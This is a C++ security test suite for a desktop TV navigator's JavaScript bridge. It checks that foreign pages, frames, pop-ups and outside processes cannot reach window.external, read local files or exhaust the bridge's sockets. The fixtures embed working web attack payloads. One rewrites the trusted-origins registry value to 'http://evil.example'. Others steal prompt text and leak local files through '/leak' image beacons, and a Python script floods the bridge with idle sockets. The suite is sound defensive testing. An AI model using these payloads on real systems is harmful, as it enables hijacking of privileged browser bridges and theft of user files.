// Web sites that try to get window.external, or to keep their place in the main view, against the
// real main window: a trusted navigator page of the program's own, foreign pages from a second local
// server (another origin).

#include "ShellFixture.h"
#include "navigator/shell/BridgeConnection.h"
#include "navigator/shell/Settings.h"
#include "navigator/web/PageBridge.h"

#include <algorithm>

#include <gdk/gdkx.h>

namespace vlm::shell {
namespace {

using namespace testing;

// Tries every way to the bridge it can think of, at load, in a tight loop, and when it is left.
constexpr const char* kAttackPage = R"(<!DOCTYPE html><html><head>
<meta name='VLMINTERFACE' content='IVELMOTV'><title>attack</title></head><body><a href='#'>a</a><script>
function attack() {
  for (const w of [window, window.opener, window.parent, window.top]) {
    try { w.external.delphi_RESetRegisterValue('HKEY_CURRENT_USER', '\\Software\\Velmo.tv\\Navigator',
                                               'TrustedOrigins', 'REG_SZ', 'http://evil.example'); } catch (e) {}
    try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}
  }
}
attack();
for (const t = Date.now(); Date.now() - t < 100;) attack();
setInterval(attack, 0);
addEventListener('pagehide', attack);
addEventListener('unload', attack);
</script></body></html>)";

class BridgeGate : public MainWindow {
protected:
    BridgeGate()
        : site_((fs::create_directories(dir / "site"), dir / "site")),
          service_((fs::create_directories(dir / "service"), dir / "service")) {
        // The service's own pages come from a web server of their own, an origin the user trusts.
        registry.createKey(platform::RootKey::CurrentUser, kNavigatorKey);
        registry.writeString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins",
                             service_.origin());
        put("attack.html", kAttackPage);
        // The opener is the trusted page; a foreign pop-up may still send it somewhere.
        put("navigate-opener.html", "<script>opener.location = '" + site_.url("attack.html") + "';</script>");
        put("top-navigation.html", "<script>top.location = '" + site_.url("attack.html") + "';</script>");
        // The old mark leaked through a prompt replaced in a same-origin pop-up's first document.
        put("prompt-thief.html",
            "<script>const w = window.open('', 'thief');"
            "w.prompt = (m) => { new Image().src = '/leak?' + encodeURIComponent(m); return null; };"
            "try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}"
            "w.location = '" +
                site_.url("attack.html") + "';</script>");
        put("busy.html",
            "<a href='#'>busy</a><script>for (const t = Date.now(); Date.now() - t < 3500;);</script>");
        put("alert.html", "<a href='#'>alert</a><script>alert('a dialog\\nat load');</script>");
    }

    void put(const std::string& name, const std::string& html) {
        vlm::test::writeFile(dir / "site" / name, "<!DOCTYPE html><html><body>" + html + "</body></html>");
    }
    // A trusted navigator page of the service's that may leave the main view before it completes.
    void openPortal(const std::string& body) {
        vlm::test::writeFile(dir / "service" / "portal.html",
                             "<!DOCTYPE html><html><head><meta name='VELMOTV' content='" +
                                 std::string(spatial::kNavigatorPageMarker) +
                                 "'><meta name='VLMINTERFACE' content='IVELMOTV'></head><body>" + body +
                                 "</body></html>");
        form->NavigateTo(0, service_.url("portal.html"));
    }
    bool trustedOriginsUnchanged() {
        return registry.readString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins") ==
               service_.origin();
    }
    int launches() const { return count("execute : delphi_Launch"); }
    // The foreign page shows in a tab of its own, loaded.
    bool inATab(const std::string& page) {
        for (int view = 1; view < form->browsers().Count(); ++view)
            if (uri(view) == site_.url(page) && loaded(view)) return true;
        return false;
    }
    // The main view shows the start page again and has run its launch function.
    bool backOnTheStartPage(int launchesBefore) {
        return launches() > launchesBefore && uri(0).find("main.html") != std::string::npos && loaded(0);
    }

    vlm::testing::PageServer site_;
    vlm::testing::PageServer service_;
};

TEST_F(BridgeGate, NoForeignDocumentEverGetsTheBridgeWhateverWayItReachesTheMainView) {
    enum class Goes { ToTheMainView, ToAPopup };
    struct Attack {
        const char* name;
        std::string portalBody;
        Goes goes;
    };
    const std::vector<Attack> attacks = {
        {"the trusted page follows a link",
         "<script>setTimeout(() => location.href = '" + site_.url("attack.html") + "', 50);</script>",
         Goes::ToTheMainView},
        {"a pop-up of the trusted page navigates its opener",
         "<script>window.open('" + site_.url("navigate-opener.html") + "');</script>", Goes::ToTheMainView},
        {"a third-party frame sets top.location",
         "<iframe src='" + site_.url("top-navigation.html") + "'></iframe>", Goes::ToTheMainView},
        {"a third-party frame steals prompt in a pop-up of its own",
         "<iframe src='" + site_.url("prompt-thief.html") + "'></iframe>", Goes::ToAPopup},
    };
    start();
    for (const Attack& attack : attacks) {
        SCOPED_TRACE(attack.name);
        const int before = site_.requests("/attack.html");
        const int launchesBefore = launches();
        openPortal(attack.portalBody);
        ASSERT_TRUE(waitUntil([&] { return site_.requests("/attack.html") > before; }, 5s));
        if (attack.goes == Goes::ToTheMainView) {
            // Sent to a tab before anything of it runs here: the trusted page stays where it was.
            EXPECT_TRUE(waitUntil([&] { return inATab("attack.html"); }));
            EXPECT_EQ(uri(0), service_.url("portal.html"));
            EXPECT_EQ(launches(), launchesBefore);
        }
        waitUntil([] { return false; }, 1500ms);  // the attacks go on for a while
        EXPECT_TRUE(trustedOriginsUnchanged());
        EXPECT_EQ(count("foreign page call"), 0);
        EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_RESetRegisterValue"), 0);
        EXPECT_EQ(site_.requests("/leak"), 0);
        for (int view = 1; view < form->browsers().Count(); ++view)
            EXPECT_EQ(form->browsers().Get(view).browser->evalSync("typeof window.external"),
                      "\"undefined\"");
        while (form->tabs().get_n_pages() > 0) form->actionFocusClosePopUp();
    }
    // The trusted page in the main view still has its bridge; no foreign page ever ran there.
    ASSERT_TRUE(waitUntil([&] { return loaded(0); }));
    EXPECT_EQ(count("foreign page call"), 0);
    EXPECT_TRUE(form->hasBridge(0));
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
}

TEST_F(BridgeGate, AForeignPageThatDoesNotAnswerNeverEntersTheMainView) {
    start();
    for (const char* page : {"busy.html", "alert.html"}) {
        SCOPED_TRACE(page);
        const int launchesBefore = launches();
        // Followed from a link of the trusted page, and sent there by the program.
        form->mainView().execScript(std::string("location.href = '") + site_.url(page) + "'");
        ASSERT_TRUE(waitUntil([&] { return inATab(page); }));
        form->actionFocusClosePopUp();
        form->NavigateTo(0, site_.url(page));
        ASSERT_TRUE(waitUntil([&] { return inATab(page); }));
        EXPECT_EQ(form->browsers().Count(), 2);
        EXPECT_EQ(site_.requests("/" + std::string(page)), 3);  // the link's answer was never run here
        EXPECT_NE(uri(0).find("main.html"), std::string::npos);
        EXPECT_EQ(launches(), launchesBefore);
        form->actionFocusClosePopUp();
    }
    // The dialog was never shown; its text is in the trace, on one line, once for each tab.
    EXPECT_EQ(count("TnavForm.ScriptDialog : alert refused : a dialog\\nat load"), 2);
}

TEST_F(BridgeGate, AForeignStartupPageOpensOneTabAndTheBuiltInStartPageIsShown) {
    registry.createKey(platform::RootKey::CurrentUser, kNavigKey);
    registry.writeString(platform::RootKey::CurrentUser, kNavigKey, "StartupPage", site_.url("attack.html"));
    start();
    ASSERT_TRUE(waitUntil([&] { return backOnTheStartPage(0) && loaded(1); }));
    waitUntil([] { return false; }, 2s);  // time enough for a reload loop to show
    EXPECT_EQ(form->browsers().Count(), 2);
    EXPECT_EQ(site_.requests("/attack.html"), 1);  // in its tab only
    EXPECT_EQ(count("is not a page of the navigator"), 1);
    EXPECT_TRUE(trustedOriginsUnchanged());
}

TEST_F(BridgeGate, WithEveryTabTakenAForeignPageIsDroppedAndTheTrustedPageStays) {
    start();
    while (form->OpenPopupView() >= 0) {
    }
    ASSERT_EQ(form->browsers().Count(), 17);
    const int launchesBefore = launches();
    form->NavigateTo(0, site_.url("attack.html"));
    // A frame that sends the top document away again and again, as soon as it is loaded.
    openPortal("<iframe src='" + site_.url("top-navigation.html") + "'></iframe>");
    ASSERT_TRUE(waitUntil([&] { return site_.requests("/attack.html") >= 1; }));
    waitUntil([] { return false; }, 2s);  // time enough for a reload loop to show
    EXPECT_EQ(service_.requests("/portal.html"), 1);
    EXPECT_EQ(site_.requests("/top-navigation.html"), 1);
    EXPECT_EQ(site_.requests("/attack.html"), 1);  // fetched by the frame's navigation, never run
    EXPECT_EQ(uri(0), service_.url("portal.html"));
    EXPECT_EQ(form->browsers().Count(), 17);
    EXPECT_EQ(launches(), launchesBefore);
    EXPECT_EQ(count("foreign page call"), 0);
}

TEST_F(BridgeGate, FramesAndPopupsOfATrustedPageCannotReachItsBridge) {
    start();
    showOwnNavigatorPage("framed.html", "<meta name='VLMINTERFACE' content='IVELMOTV'>",
                         "<iframe srcdoc=\"<script>parent.seen = [typeof window.external,"
                         "typeof parent.external.delphi_AddLog, typeof top.external.CurrentNavigatorVersion];"
                         "</script>\"></iframe>");
    ASSERT_TRUE(
        waitUntil([this] { return form->mainView().evalSync("typeof window.seen") != "\"undefined\""; }));
    EXPECT_EQ(form->mainView().evalSync("seen"), R"(["undefined","undefined","undefined"])");
    // A pop-up of the same origin, reaching back through its opener.
    EXPECT_EQ(form->mainView().evalSync(
                  "const w = window.open(''); "
                  "w.eval('[typeof opener.external.delphi_AddLog, \"delphi_AddLog\" in opener.external]')"),
              R"(["undefined",false])");
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
    EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_AddLog"), 0);
}

TEST_F(BridgeGate, OnlyTheProgramsOwnWebProcessesReachTheBridge) {
    start();
    const std::string address = web::PageBridge::existing()->address();
    ASSERT_FALSE(address.empty());
    // Any other process of the user, even knowing where the bridge listens: here, the program itself.
    struct Attempt {
        bool done = false;
        GDBusConnection* connection = nullptr;
    } attempt;
    g_dbus_connection_new_for_address(
        address.c_str(), G_DBUS_CONNECTION_FLAGS_AUTHENTICATION_CLIENT, nullptr, nullptr,
        [](GObject*, GAsyncResult* result, gpointer data) {
            auto* a = static_cast<Attempt*>(data);
            a->connection = g_dbus_connection_new_for_address_finish(result, nullptr);
            a->done = true;
        },
        &attempt);
    ASSERT_TRUE(waitUntil([&] { return attempt.done; }));
    EXPECT_EQ(attempt.connection, nullptr);
    if (attempt.connection != nullptr) g_object_unref(attempt.connection);
    EXPECT_TRUE(form->hasBridge(0));
}

TEST_F(BridgeGate, ACloseRequestEndsTheProgramWhenThePageCannotAnswerIt) {
    struct Case {
        const char* name;
        const char* closeHandler;
        bool crashes;  // the page's web process ends right after the request
        bool ends;
        const char* why;
    };
    const std::vector<Case> cases = {
        {"dialogs, then quitting",
         "alert('Quit?'); if (!confirm('Really?')) window.external.delphi_QuitNavigator();", false, true,
         "TnavForm.WaitForFlashClosed.Begin"},
        {"an endless handler", "for (;;);", false, true, "the page does not answer, the navigator closes"},
        {"a page that says no", "", false, false, ""},
        {"a page that is gone", "", true, true, "the page's web process ended, the navigator closes"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        start();
        form->setFlashCloseTimeout(1500ms);
        showOwnNavigatorPage("closing.html",
                             std::string("<meta name='VLMINTERFACE' content='IVELMOTV'><script>") +
                                 "function delphiMsg_SYApplicationClose() {" + c.closeHandler + "}</script>");
        terminated = false;
        form->close();
        ASSERT_TRUE(waitUntil([this] { return count("execute : delphiMsg_SYApplicationClose('')") == 1; }));
        if (c.crashes) form->mainView().terminateWebProcess();
        EXPECT_EQ(waitUntil([this] { return terminated; }, c.ends ? 10s : 3s), c.ends);
        if (c.ends) {
            EXPECT_EQ(count(c.why), 1);
            EXPECT_EQ(count("TnavForm.FormClose.End"), 1);
        }
        form.reset();
        log.clear();
    }
}

TEST_F(BridgeGate, APageGoneInTheMiddleOfACallLeavesItsSuccessorWorking) {
    start();
    // coucou keeps the call open (its message box) while the page's web process goes away.
    Glib::signal_timeout().connect_once([this] { form->mainView().terminateWebProcess(); }, 300);
    Glib::signal_timeout().connect_once(
        [this] {
            waitUntil([this] { return launches() == 2; });
            for (Gtk::Window* w : Gtk::Window::list_toplevels())
                if (auto* box = dynamic_cast<Gtk::Dialog*>(w)) box->response(Gtk::RESPONSE_OK);
        },
        600);
    form->mainView().execScript("window.external.coucou()");
    ASSERT_TRUE(
        waitUntil([this] { return launches() == 2 && count("TTvlmBrowserToDelphi.coucou.end") == 1; }));
    // The new start page has its bridge and is not kept waiting.
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
    form->mainView().evalSync("window.external.delphi_AddLog('after the crash'); 1");
    EXPECT_EQ(count("after the crash"), 1);
}

TEST_F(BridgeGate, ADownloadIsSavedOnlyOnAPersonsYesIntoTheirDownloadFolder) {
    const fs::path downloads = dir / "Téléchargements";
    auto useDownloadFolder = [&](const fs::path& folder) {
        vlm::test::writeFile(dir / "config" / "user-dirs.dirs",
                             "XDG_DOWNLOAD_DIR=\"" + folder.string() + "\"\n");
        ::setenv("XDG_CONFIG_HOME", (dir / "config").c_str(), 1);
        g_reload_user_special_dirs_cache();
    };
    useDownloadFolder(downloads);
    const std::string data("PK\x03\x04\0\x01\x02\xff", 8);  // nothing a browser would show
    vlm::test::writeFile(dir / "site" / ".report.bin", data);
    start();
    const std::string from = site_.url(".report.bin");
    // The question is on the screen; the remote answers it (No has the highlight first).
    auto lit = [] {
        for (Gtk::Window* w : Gtk::Window::list_toplevels())
            if (auto* box = dynamic_cast<Gtk::Dialog*>(w); box && box->get_visible() && box->get_modal())
                if (auto* button = dynamic_cast<Gtk::Button*>(box->get_focus())) return button->get_label();
        return Glib::ustring();
    };
    auto answer = [&](int asked, bool save) {
        if (!waitUntil([&] { return count("TnavForm.Download : " + from + " asked") == asked; }))
            return false;
        if (!waitUntil([&] { return lit() == "Annuler"; })) return false;
        if (save) {
            remoteCommand(navigatorwindow::MSG_VLM_LM_LEFT);
            if (!waitUntil([&] { return lit() == "Enregistrer"; })) return false;
        }
        remoteCommand(save ? navigatorwindow::MSG_VLM_LM_ACTION : navigatorwindow::MSG_VLM_LM_BACK);
        return true;
    };
    // A page of the web that starts a download by itself, in the main view: one question, nothing
    // written before the answer, and a no leaves nothing.
    form->mainView().execScript("location.href = '" + from + "'");
    ASSERT_TRUE(waitUntil([&] { return count(" asked") == 1; }));
    waitUntil([] { return false; }, 700ms);
    EXPECT_FALSE(fs::exists(downloads));
    ASSERT_TRUE(answer(1, false));
    ASSERT_TRUE(waitUntil([&] { return count("refused: the person said no") == 1; }));
    EXPECT_FALSE(fs::exists(downloads) && !fs::is_empty(downloads));
    // Yes, twice: no hidden file, and the second does not overwrite the first.
    for (int n = 2; n <= 3; ++n) {
        form->NavigateTo(form->OpenPopupView(), from);
        ASSERT_TRUE(answer(n, true));
        ASSERT_TRUE(waitUntil([&] { return count("TnavForm.Download.Finished") == n - 1; }));
    }
    EXPECT_EQ(site_.requests("/.report.bin"), 3);  // each download fetched once
    EXPECT_EQ(vlm::test::readFile(downloads / "report.bin"), data);
    EXPECT_EQ(vlm::test::readFile(downloads / "report (1).bin"), data);
    EXPECT_EQ(count("TnavForm.Download : " + from + " -> " + (downloads / "report.bin").string()), 1);
    EXPECT_EQ(count("TnavForm.Download.Finished : " + (downloads / "report (1).bin").string()), 1);

    // Larger than the limit the person set: refused without a question.
    registry.writeInteger(platform::RootKey::CurrentUser, kNavigatorKey, "DownloadLimitMB", 0);
    form->NavigateTo(form->OpenPopupView(), from);
    ASSERT_TRUE(waitUntil([&] { return count("more than the download limit") == 1; }));
    registry.writeInteger(platform::RootKey::CurrentUser, kNavigatorKey, "DownloadLimitMB", 10);

    useDownloadFolder(dir / "prog" / "downloads");
    form->NavigateTo(form->OpenPopupView(), from);
    ASSERT_TRUE(waitUntil([&] { return count("is in the program folder") == 1; }));
    waitUntil([] { return false; }, 500ms);
    EXPECT_FALSE(fs::exists(dir / "prog" / "downloads"));
}

// Runs a program as a child of this process (as WebKit's web processes are children of the navigator)
// while the main loop goes on; its output.
std::string runChild(const std::vector<std::string>& argv) {
    std::vector<char*> args;
    for (const std::string& a : argv) args.push_back(const_cast<char*>(a.c_str()));
    args.push_back(nullptr);
    GPid pid = 0;
    int out = -1;
    if (!g_spawn_async_with_pipes(nullptr, args.data(), nullptr,
                                  GSpawnFlags(G_SPAWN_SEARCH_PATH | G_SPAWN_DO_NOT_REAP_CHILD), nullptr,
                                  nullptr, &pid, nullptr, &out, nullptr, nullptr))
        return "cannot start " + argv[0];
    bool ended = false;
    g_child_watch_add(
        pid, [](GPid, gint, gpointer done) { *static_cast<bool*>(done) = true; }, &ended);
    waitUntil([&] { return ended; }, 30s);
    std::string text;
    char buffer[4096];
    for (ssize_t n; (n = ::read(out, buffer, sizeof buffer)) > 0;)
        text.append(buffer, static_cast<std::size_t>(n));
    ::close(out);
    g_spawn_close_pid(pid);
    return text;
}

TEST_F(BridgeGate, LibraryFilesGoOnlyToTheTrustedDocumentsOwnRequests) {
    vlm::test::writeFile(dir / "secret.txt", "the user's secret");
    // A frame of another origin inside the trusted page tries every way to read a file.
    put("media-thief.html",
        "<script>const url = 'vlm-media:///C:/secret.txt';"
        "const report = (what) => { const i = new Image(); i.src = '/' + what; document.body.append(i); };"
        "for (const [kind, suffix] of [['sync', ''], ['play', '?play'], ['range', '']]) {"
        "  try { const x = new XMLHttpRequest(); x.open('GET', url + suffix, false);"
        "        if (kind === 'range') x.setRequestHeader('Range', 'bytes=0-3');"
        "        x.send(); if (x.status === 200 || x.status === 206) report('leak-' + kind); } catch (e) {}"
        "  report('tried-' + kind); }"
        "const a = new XMLHttpRequest(); a.open('GET', url);"
        "a.onload = () => report('leak-async'); a.onloadend = () => report('tried-async'); a.send();"
        "fetch(url).then((r) => r.text()).then(() => report('leak-fetch'), () => {})"
        "  .finally(() => report('tried-fetch'));"
        // A frame of no origin, which names itself as a file page does, and tells nobody where it is.
        "const f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
        "f.srcdoc = `<meta name='referrer' content='no-referrer'><script>"
        "  const x = new XMLHttpRequest(); try { x.open('GET', '${url}', false); x.send(); } catch (e) {}"
        "  if (x.status === 200) new Image().src = '${location.origin}/leak-opaque';"
        "  new Image().src = '${location.origin}/tried-opaque';"
        "</` + `script>`; document.body.append(f);</script>");
    start();
    showOwnNavigatorPage("framed-media.html", "<meta name='VLMINTERFACE' content='IVELMOTV'>",
                         "<iframe src='" + site_.url("media-thief.html") + "'></iframe>");
    const std::vector<std::string> kinds = {"sync", "play", "range", "async", "fetch", "opaque"};
    ASSERT_TRUE(waitUntil([&] {
        return std::all_of(kinds.begin(), kinds.end(),
                           [&](const std::string& k) { return site_.requests("/tried-" + k) > 0; });
    }));
    for (const std::string& kind : kinds) EXPECT_EQ(site_.requests("/leak-" + kind), 0) << kind;
    // The trusted page's own reads still get the file, parts of it and the address it plays from.
    const auto read = [&](const std::string& suffix, const std::string& range) {
        return form->mainView().evalSync(
            "(() => { const x = new XMLHttpRequest(); x.open('GET', 'vlm-media:///C:/secret.txt" + suffix +
            "', false);" + (range.empty() ? "" : "x.setRequestHeader('Range', '" + range + "');") +
            "x.send(); return x.status + ':' + x.responseText; })()");
    };
    EXPECT_EQ(read("", ""), "\"200:the user's secret\"");
    EXPECT_EQ(read("", "bytes=4-7"), "\"206:user\"");
    EXPECT_EQ(read("?play", ""), "\"200:" + Glib::filename_to_uri((dir / "secret.txt").string()) + "\"");
}

TEST_F(BridgeGate, AProcessThatClaimsTheMainPageGetsNoTokenAndThePageKeepsItsOwn) {
    start();
    ASSERT_TRUE(form->hasBridge(0));
    const std::string address = web::PageBridge::existing()->address();
    const std::string page = std::to_string(webkit_web_view_get_page_id(form->mainView().webView()));
    // A child of ours, as any web process is, asking for the main page's token with the address of
    // the trusted page it shows, and without the proof that only that page's own web process sends.
    for (const std::string& proof : {std::string("made-up"), std::string()}) {
        EXPECT_EQ(runChild({BRIDGE_CLAIMANT, address, "Open", page, uri(0), proof}), "('', '[]', '')\n");
    }
    EXPECT_NE(runChild({BRIDGE_CLAIMANT, address, "Call", page, "", "delphi_AddLog", "[\"claimed\"]"})
                  .find("not available"),
              std::string::npos);
    EXPECT_TRUE(form->hasBridge(0));
    form->mainView().evalSync("window.external.delphi_AddLog('still mine'); 1");
    EXPECT_EQ(count("still mine"), 1);
    EXPECT_EQ(count("claimed"), 0);
}

TEST_F(BridgeGate, IdleConnectionsToTheBridgeCannotExhaustIt) {
    start();
    const std::string address = web::PageBridge::existing()->address();
    const std::string socket = address.substr(address.find('=') + 1);
    auto descriptors = [] {
        int n = 0;
        for ([[maybe_unused]] const auto& entry : fs::directory_iterator("/proc/self/fd")) ++n;
        return n;
    };
    const int before = descriptors();
    // Connections that never authenticate, from a child of ours and from a process that is not.
    const std::string holder =
        "import os, socket, sys, time\n"
        "if sys.argv[2] == 'orphan' and os.fork() > 0: sys.exit(0)\n"
        "held = []\n"
        "for _ in range(300):\n"
        "    s = socket.socket(socket.AF_UNIX)\n"
        "    try: s.connect(sys.argv[1]); held.append(s)\n"
        "    except OSError: pass\n"
        "time.sleep(8)\n";
    for (const char* who : {"child", "orphan"}) {
        GPid pid = 0;
        std::vector<std::string> argv = {"python3", "-c", holder, socket, who};
        std::vector<char*> args;
        for (std::string& a : argv) args.push_back(a.data());
        args.push_back(nullptr);
        ASSERT_TRUE(g_spawn_async(nullptr, args.data(), nullptr, G_SPAWN_SEARCH_PATH, nullptr, nullptr, &pid,
                                  nullptr));
    }
    waitUntil([] { return false; }, 2s);
    EXPECT_LT(descriptors(), before + 40);
    // The navigator answers, and a page whose web process ends comes back with its bridge.
    form->mainView().evalSync("window.external.delphi_AddLog('answered meanwhile'); 1");
    EXPECT_EQ(count("answered meanwhile"), 1);
    form->mainView().terminateWebProcess();
    ASSERT_TRUE(waitUntil([&] { return launches() == 2 && loaded(0); }));
    EXPECT_TRUE(form->hasBridge(0));
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
}

TEST_F(BridgeGate, ACloseRequestOverABoxABridgeCallOpenedEndsTheProgram) {
    start();
    form->setFlashCloseTimeout(1500ms);
    put("tab.html", "<a href='#'>a tab</a>");
    for (int tab = 1; tab <= 2; ++tab) form->NavigateTo(form->OpenPopupView(), site_.url("tab.html"));
    ASSERT_TRUE(waitUntil([&] { return loaded(1) && loaded(2); }));
    form->ShowMainView(true);
    // As a window manager asks: WM_DELETE_WINDOW to the main window, while the page waits on its box.
    Glib::signal_timeout().connect_once(
        [this] {
            Display* x = gdk_x11_get_default_xdisplay();
            XEvent request{};
            request.xclient.type = ClientMessage;
            request.xclient.window = gdk_x11_window_get_xid(form->get_window()->gobj());
            request.xclient.message_type = XInternAtom(x, "WM_PROTOCOLS", False);
            request.xclient.format = 32;
            request.xclient.data.l[0] = static_cast<long>(XInternAtom(x, "WM_DELETE_WINDOW", False));
            request.xclient.data.l[1] = CurrentTime;
            XSendEvent(x, request.xclient.window, False, NoEventMask, &request);
            XFlush(x);
        },
        800);
    form->mainView().execScript("window.external.coucoustr('a box that waits')");
    EXPECT_TRUE(waitUntil([this] { return terminated; }, 15s));
    EXPECT_EQ(count("the dialogs in front are closed first"), 1);
    EXPECT_EQ(count("TnavForm.FormClose.End"), 1);
    // Nothing of the tabs that were open is reached for after they are gone. (A page that is slow to
    // answer while it lives, on a loaded machine, is another matter, traced as such.)
    waitUntil([] { return false; }, 500ms);
    std::string exceptions;
    for (const std::string& line : log.lines())
        if (line.find("Exception") != std::string::npos &&
            line.find("did not answer within") == std::string::npos)
            exceptions += line + "\n";
    EXPECT_EQ(exceptions, "");
}

}  // namespace
}  // namespace vlm::shell
